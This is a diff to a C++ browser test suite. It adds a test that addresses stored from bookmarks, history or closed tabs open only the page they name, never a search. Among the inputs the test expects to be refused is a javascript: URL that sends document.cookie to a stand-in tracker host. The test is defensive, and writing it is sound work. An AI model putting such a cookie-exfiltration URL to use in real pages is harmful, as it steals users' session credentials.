@@ -11,6 +11,7 @@
 #include "src/windows/browser_windows.h"
 #include "src/windows/session.h"
 #include "src/windows/tab_snapshot.h"
+#include "src/tab_model/address.h"
 #include "src/windows/tabs.h"
 #include "tests/support/browser_test_app.h"
 
@@ -93,7 +94,7 @@ TEST(WindowsApp, FailedWindowBuildForgetsTheWindow) {
   clash.label = "window-3";
   ASSERT_TRUE(app.host().create_window(clash));
   SessionTab staged;
-  staged.url = "https://a.example/";
+  staged.url = StoredAddress::kept("https://a.example/");
   auto made = create_browser_window(app.host(), WindowRequest{ProfileId{"default"}, std::nullopt, false,
                                                               WindowKind::Incognito},
                                     {staged});
@@ -288,6 +289,65 @@ TEST(WindowsApp, CreateTabBuildsShowsAndFocusesTheWebview) {
   EXPECT_EQ(open.as_array()->size(), 3u);
   EXPECT_EQ(open[0]["windowIndex"], Value(0));
   EXPECT_EQ(app.ok("main", "get_closed_tabs"), Value(json::Array{}));
+}
+
+// An address the browser stored (a bookmark's, a visit's, a closed tab's)
+// opens only the page it names, in the tab given or a new one; any other
+// opens nothing, says why and changes no tab. Never a search of its text.
+TEST(WindowsApp, AStoredAddressOpensOnlyThePageItNamesNeverASearch) {
+  fs::testing::TestDir dir;
+  WindowsApp app(dir.path());
+  ASSERT_TRUE(app.start());
+  app.ok("main", "create_tab", args(R"({"url":"a.example"})"));
+  (void)app.events();
+
+  app.ok("main", "open_stored_address", args(R"({"url":"https://b.example/x y","tabId":"tab-1"})"));
+  EXPECT_EQ(active_tab(app.ok("main", "get_tabs")), "https://b.example/x%20y");
+  EXPECT_EQ(app.webview("tab-1")["url"], Value("https://b.example/x%20y"));
+  app.ok("main", "open_stored_address", args(R"({"url":"parvello//history","tabId":"tab-1"})"));
+  EXPECT_EQ(app.ok("main", "get_tabs")[0]["target"], args(R"({"kind":"internal","route":"history"})"));
+  EXPECT_TRUE(app.webview("tab-1").is_null());
+  app.ok("main", "open_stored_address", args(R"({"url":"https://b.example/","tabId":"tab-1"})"));
+  EXPECT_EQ(app.events().size(), 3u);
+
+  const Value before = app.ok("main", "get_tabs");
+  const std::size_t calls_before = app.session().backend().calls().size();
+  for (const char* stored : {"file:///home/anna/Steuererklärung 2026.pdf",
+                             "javascript:(function(){location='https://tracker.test/?u='+document.cookie})()",
+                             "about:blank#receipt 4711 ann@example.test", "two words", "example.com"}) {
+    Value with_tab = Value(json::Object{});
+    with_tab.as_object()->set("url", Value(stored));
+    Value in_new_tab = with_tab;
+    with_tab.as_object()->set("tabId", Value("tab-1"));
+    for (const Value& call : {with_tab, in_new_tab}) {
+      auto refused = app.call("main", "open_stored_address", call);
+      ASSERT_FALSE(refused) << stored;
+      EXPECT_EQ(refused.error(), kOpensNoPage) << stored;
+    }
+  }
+  EXPECT_EQ(app.call("main", "open_stored_address", args(R"({"url":" "})")).error(), "empty address");
+  EXPECT_EQ(app.call("main", "open_stored_address", args(R"({"url":"https://c.example/","tabId":"tab-9"})")).error(),
+            "unknown tab id: tab-9");
+  EXPECT_EQ(app.ok("main", "get_tabs"), before);
+  EXPECT_TRUE(app.events().empty());
+  // No webview was built, navigated, shown or closed: only the calls came.
+  const auto& calls = app.session().backend().calls();
+  for (std::size_t i = calls_before; i < calls.size(); ++i) {
+    EXPECT_EQ(calls[i].op, "page-call") << calls[i].target << " " << calls[i].op;
+  }
+
+  // Without a tab, a new one: behind the active tab when asked, with the
+  // page's visit before it.
+  app.ok("main", "open_stored_address", args(R"({"url":"https://c.example/","background":true,"predecessorVisitId":4})"));
+  auto tabs = app.ok("main", "get_tabs");
+  EXPECT_EQ(tab_ids(tabs), (std::vector<std::string>{"tab-1", "tab-2"}));
+  EXPECT_EQ(tabs[1]["url"], Value("https://c.example/"));
+  EXPECT_EQ(active_tab(tabs), "https://b.example/");
+  auto predecessor = app.state().strips.with(
+      [](auto& strips) { return find_tab(strip_for_window(strips, "main"), "tab-2")->predecessor_visit_id; });
+  EXPECT_EQ(predecessor, 4u);
+  app.ok("main", "open_stored_address", args(R"({"url":"parvello//bookmarks"})"));
+  EXPECT_EQ(active_tab(app.ok("main", "get_tabs")), "parvello//bookmarks");
 }
 
 TEST(WindowsApp, NavigationKeepsTheWebviewInStep) {
@@ -594,7 +654,7 @@ TEST(WindowsApp, SessionFileKeepsOnlyRecordKeepingWindows) {
   app.ok("main", "create_window");
   app.ok("window-4", "create_tab", args(R"({"url":"b.example"})"));
   SessionTab popup_tab;
-  popup_tab.url = "https://c.example/";
+  popup_tab.url = StoredAddress::kept("https://c.example/");
   popup_tab.active = true;
   auto popup = create_browser_window(
       app.host(), WindowRequest{ProfileId{"default"}, SessionId{"default-normal"}, true, WindowKind::Popup},
